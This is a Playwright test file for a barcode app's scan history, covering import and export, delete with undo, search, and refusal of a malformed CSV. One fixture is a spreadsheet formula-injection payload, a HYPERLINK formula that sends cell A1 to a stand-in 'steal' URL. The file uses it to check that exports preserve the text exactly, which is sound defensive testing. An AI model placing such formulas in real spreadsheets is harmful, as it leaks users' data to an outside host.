import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import type { Page } from 'playwright-core';
import { toCsv } from '../src/services/history_files';
import type { StoredRow } from '../src/services/history_manager';
import { historyRows, historyShown, withoutAds } from './support/history_page';
import {
  chooseMenuEntry,
  exportFile,
  importFile,
  longPress,
  rowNamed,
  storedRows,
  swipe,
  touchLongPress,
} from './support/history_tools';
import { openPhone, type Phone } from './support/phone';

/**
 * A spreadsheet would run this text as a formula. It also holds commas and double quotes, which
 * CSV has to quote, so it tests that an export and import keep it character for character.
 */
const hyperlink = '=HYPERLINK("https://example.com/steal?d="&A1,"Click")';
/** A history as another writer may leave it: both flags set here and there, a real's time. */
const history: StoredRow[] = [
  [1, 'QR_CODE', 'https://example.org/menu', 'N', 'N', 1_700_000_000_000],
  [2, 'EAN_13', '5901234123457', 'N', 'Y', 1_700_000_100_000],
  [5, 'QR_CODE', hyperlink, 'Y', 'N', 1_700_000_200_000],
  [9, 'CODE_128', '\'quoted, with "marks"\r\nand a second line', 'N', 'N', 1_700_000_300_000],
  [12, 'QR_CODE', 'WIFI:S:Home;T:WPA;P:secret;;', 'N', 'N', 1_700_000_400_000],
];

let phone: Phone;
let page: Page;
let imported: unknown[];

beforeAll(async () => {
  phone = await openPhone();
  page = phone.page;
  await withoutAds(phone.context);
  await page.goto('/');
  // An empty list may have no size, and Playwright counts an element without size as hidden, so
  // this waits only for the list to be in the DOM.
  await page.getByRole('list', { name: 'History' }).waitFor({ state: 'attached', timeout: 20_000 });
});
// If `openPhone` throws, `phone` is still undefined, and the `?.` keeps this hook from adding a
// second error.
afterAll(() => phone?.close());

/**
 * Handed uncalled to `expect.poll`, which calls it again until the count fits; called directly, it
 * gives the count at that moment.
 */
const rowCount = () => historyRows(page).count();

describe('a history people can manage', () => {
  test('an import fills a fresh history; a second import of the same file adds nothing', async () => {
    const file = toCsv(history);
    expect(await importFile(page, 'history.csv', file)).toBe('Imported 5 scans');
    await expect.poll(rowCount).toBe(5);
    expect(await importFile(page, 'history.csv', file)).toMatch(/^Nothing imported/);
    expect(await rowCount()).toBe(5);
    imported = await storedRows(page);
    // The order counts here as well: ids 1, 2, 5, 9 and 12 must come back with their gaps, not
    // renumbered. The row whose `softDelete` is 'Y' is imported and listed like the others.
    expect(imported).toEqual(
      history.map(([_id, type, content, softDelete, favourite, dateTime]) => ({
        _id,
        type,
        content,
        softDelete,
        favourite,
        dateTime,
      })),
    );
  });

  test('no menu entry but "Delete all history" deletes anything', async () => {
    await chooseMenuEntry(page, 'Search history');
    await page.getByRole('button', { name: 'Back' }).click();
    await chooseMenuEntry(page, 'Export history');
    await page.getByRole('button', { name: 'Back' }).click();
    // The wait starts before the click, because a chooser that opened first would be missed. No
    // file is ever given to it, so the import has nothing to read.
    const chooser = page.waitForEvent('filechooser');
    await chooseMenuEntry(page, 'Import history');
    await chooser;
    await expect.poll(rowCount).toBe(5);
    expect(await storedRows(page)).toEqual(imported);
  });

  test('a swipe deletes one scan, and "Undo" puts it back with its id and flags', async () => {
    // This is row 2, whose favourite flag is 'Y'. An undo that stored it as a new scan, with
    // another id or a cleared flag, would fail the comparison at the end.
    await swipe(page, '5901234123457');
    await expect.poll(rowCount).toBe(4);
    const notice = page.getByRole('status', { name: 'Scan deleted' });
    await notice.getByRole('button', { name: 'Undo' }).click();
    await expect.poll(rowCount).toBe(5);
    expect(await storedRows(page)).toEqual(imported);
  });

  test('a long press offers "Delete"; "Undo" puts the scan back', async () => {
    await longPress(page, 'WIFI:S:Home;T:WPA;P:secret;;');
    // The press opened the menu, not the scan.
    expect(await page.locator('[data-route="/history"]').count()).toBe(0);
    await page.getByRole('menuitem', { name: 'Delete' }).click();
    // Waits for this very row to go; a total of four would not tell which scan was deleted.
    await expect.poll(() => rowNamed(page, 'WIFI:S:Home;T:WPA;P:secret;;').count()).toBe(0);
    await page
      .getByRole('status', { name: 'Scan deleted' })
      .getByRole('button', { name: 'Undo' })
      .click();
    await expect.poll(rowCount).toBe(5);
    expect(await storedRows(page)).toEqual(imported);
  });

  test('a finger\'s long press: the menu stays open when the finger lifts; "Delete", "Undo"', async () => {
    await touchLongPress(page, 'https://example.org/menu');
    // Longer than the menu's fade: a menu the lift closed would be gone by now.
    await new Promise((resolve) => setTimeout(resolve, 1000));
    expect(await page.getByRole('menuitem', { name: 'Delete' }).count()).toBe(1);
    expect(await page.locator('[data-route="/history"]').count()).toBe(0);
    const item = (await page.getByRole('menuitem', { name: 'Delete' }).boundingBox())!;
    await page.touchscreen.tap(item.x + item.width / 2, item.y + item.height / 2);
    await expect.poll(() => rowNamed(page, 'https://example.org/menu').count()).toBe(0);
    await page
      .getByRole('status', { name: 'Scan deleted' })
      .getByRole('button', { name: 'Undo' })
      .click();
    await expect.poll(rowCount).toBe(5);
    expect(await storedRows(page)).toEqual(imported);
  });

  test('"Delete all history" empties the list at once; "Undo" gives every row back', async () => {
    await chooseMenuEntry(page, 'Delete all history');
    await expect.poll(rowCount).toBe(0);
    const notice = page.getByRole('status', { name: 'History deleted' });
    // The notice hides none of the screen's controls.
    const noticeBox = (await notice.boundingBox())!;
    for (const control of [page.getByRole('button', { name: 'Scan' }), page.locator('footer')]) {
      const box = (await control.boundingBox())!;
      // Two boxes are apart when one lies wholly below, above, right or left of the other, in that
      // order here; touching edges count as apart. A notice at y 700 and 60 high ends at 760, so a
      // control starting at y 770 passes the first test.
      const apart =
        box.y >= noticeBox.y + noticeBox.height ||
        box.y + box.height <= noticeBox.y ||
        box.x >= noticeBox.x + noticeBox.width ||
        box.x + box.width <= noticeBox.x;
      expect(apart).toBe(true);
    }
    await notice.getByRole('button', { name: 'Undo' }).click();
    await expect.poll(rowCount).toBe(5);
    expect(await storedRows(page)).toEqual(imported);
  });

  test('search narrows as the user types, by format too, shows dates, and clears', async () => {
    await chooseMenuEntry(page, 'Search history');
    const results = page.getByRole('list', { name: 'Search results' }).getByRole('listitem');
    await expect.poll(() => results.count()).toBe(5);
    const field = page.getByRole('searchbox', { name: 'Search history' });
    // Typed key by key, as a user would. The capitals must still find lower-case text: 'example'
    // stands in the menu address and in the formula, hence two results.
    await field.pressSequentially('EXAMPLE');
    // As milliseconds, 1_700_000_000_000 is 22:13 UTC on 14 November 2023. The patterns below
    // leave the hour open but fix the day, so they would not match in a time zone two or more
    // hours ahead of UTC.
    await expect.poll(() => results.count()).toBe(2);
    // Newest first, each with its format's name and its date and time.
    expect(await results.allTextContents()).toEqual([
      expect.stringMatching(/^=HYPERLINK.*QR Code · Nov 14, 2023, \d{1,2}:\d{2} [AP]M$/),
      expect.stringMatching(/^https:\/\/example\.org\/menu.*QR Code · Nov 14, 2023/),
    ]);
    // In an SQL LIKE pattern a bare '%' would match all five rows. No row contains the character
    // itself, so taken literally it finds none.
    await field.fill('%');
    await expect.poll(() => results.count()).toBe(0);
    await field.fill('');
    await expect.poll(() => results.count()).toBe(5);
    await page.getByRole('combobox', { name: 'Format' }).click();
    await page.getByRole('option', { name: 'EAN-13' }).click();
    await expect.poll(() => results.count()).toBe(1);
    await results.first().getByRole('button').click();
    await expect.poll(() => page.locator('[data-route="/history"]').count()).toBe(1);
    // Two steps back: the browser's history leaves the detail screen for the search, then the
    // search screen's own button leaves that, so the next test starts on the list.
    await page.goBack();
    await page.getByRole('button', { name: 'Back' }).click();
    await expect.poll(() => page.locator('[data-route="/search"]').count()).toBe(0);
  });

  test('a CSV made to look like ours with a broken column is refused, and nothing changes', async () => {
    const good = new TextDecoder().decode(toCsv([[40, 'QR_CODE', 'new', 'N', 'N', 5]]));
    const broken = good.replace(',N,N,5\r\n', ',N,N\r\n');
    expect(broken).not.toBe(good);
    const message = await importFile(page, 'looks-like-ours.csv', new TextEncoder().encode(broken));
    expect(message).toMatch(/not a history exported from Veltrana.*Nothing was imported/);
    expect(await storedRows(page)).toEqual(imported);
  });

  test('an export imported into a fresh profile gives the same history, formula text exactly', async () => {
    for (const format of ['CSV', 'JSON'] as const) {
      const file = await exportFile(page, format);
      // A second browser with an empty history for each format. All five rows must come from the
      // file; in the first browser they would be skipped as already there.
      const fresh = await openPhone();
      try {
        await withoutAds(fresh.context);
        await fresh.page.goto('/');
        await historyShown(fresh.page);
        const name = `history.${format.toLowerCase()}`;
        expect(await importFile(fresh.page, name, file)).toBe('Imported 5 scans');
        expect(await storedRows(fresh.page)).toEqual(imported);
        await expect.poll(() => rowNamed(fresh.page, hyperlink).count()).toBe(1);
      } finally {
        // Runs when an expectation fails too; otherwise that browser would stay open.
        await fresh.close();
      }
    }
  });

  test('a delete and its undo in one tab show in the other', async () => {
    const other = await phone.context.newPage();
    await other.goto('/');
    await historyShown(other);
    // The other tab must show all five first, so that the four below can only come from the swipe
    // in the first tab.
    await expect.poll(() => historyRows(other).count()).toBe(5);
    await swipe(page, 'https://example.org/menu');
    await expect.poll(() => historyRows(other).count()).toBe(4);
    await page
      .getByRole('status', { name: 'Scan deleted' })
      .getByRole('button', { name: 'Undo' })
      .click();
    await expect.poll(() => historyRows(other).count()).toBe(5);
    await other.close();
  });
});
